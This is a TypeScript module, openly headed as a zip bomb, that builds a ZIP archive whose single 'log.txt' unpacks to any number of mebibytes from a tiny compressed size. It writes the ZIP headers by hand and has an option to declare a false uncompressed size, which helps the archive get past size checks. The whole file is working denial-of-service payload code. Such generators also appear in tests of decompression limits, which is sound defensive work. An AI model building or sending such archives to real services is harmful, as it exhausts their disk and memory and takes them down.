// A zip bomb built without holding what it unpacks to: log.txt is a short start followed by many copies
// of one deflated MiB, each compressed on its own so that the copies can simply be put one after another.

import zlib from 'node:zlib';

const MIB = 1024 * 1024;

export interface ZipBombOptions {
  /** The first bytes of log.txt, e.g. a version line. */
  start: string;
  /** MiB of `fill` after the start. */
  mib: number;
  /** The byte repeated; 0 (one endless line) unless given. */
  fill?: number;
  /** The unpacked size the archive claims; the true size unless given. */
  declaredBytes?: number;
}

/** Deflates `data` as blocks that end on a byte boundary and refer to nothing before them. */
function deflatePiece(data: Buffer, last: boolean): Buffer {
  return zlib.deflateRawSync(data, {
    level: 9,
    finishFlush: last ? zlib.constants.Z_FINISH : zlib.constants.Z_FULL_FLUSH,
  });
}

export function zipBomb({ start, mib, fill = 0, declaredBytes }: ZipBombOptions): Buffer {
  const head = Buffer.from(start);
  const block = Buffer.alloc(MIB, fill);
  const piece = deflatePiece(block, false);
  let crc = zlib.crc32(head);
  for (let i = 0; i < mib; i++) crc = zlib.crc32(block, crc);
  const data = Buffer.concat([
    deflatePiece(head, false),
    ...Array.from({ length: mib }, () => piece),
    deflatePiece(Buffer.alloc(0), true),
  ]);
  const size = declaredBytes ?? head.length + mib * MIB;
  const name = Buffer.from('log.txt');

  const local = Buffer.alloc(30);
  local.writeUInt32LE(0x04034b50, 0);
  local.writeUInt16LE(20, 4);
  local.writeUInt16LE(8, 8);
  local.writeUInt32LE(crc >>> 0, 14);
  local.writeUInt32LE(data.length, 18);
  local.writeUInt32LE(size, 22);
  local.writeUInt16LE(name.length, 26);

  const central = Buffer.alloc(46);
  central.writeUInt32LE(0x02014b50, 0);
  central.writeUInt16LE(20, 4);
  central.writeUInt16LE(20, 6);
  central.writeUInt16LE(8, 10);
  central.writeUInt32LE(crc >>> 0, 16);
  central.writeUInt32LE(data.length, 20);
  central.writeUInt32LE(size, 24);
  central.writeUInt16LE(name.length, 28);
  central.writeUInt32LE(0, 42);

  const centralOffset = local.length + name.length + data.length;
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(1, 8);
  end.writeUInt16LE(1, 10);
  end.writeUInt32LE(central.length + name.length, 12);
  end.writeUInt32LE(centralOffset, 16);
  return Buffer.concat([local, name, data, central, name, end]);
}
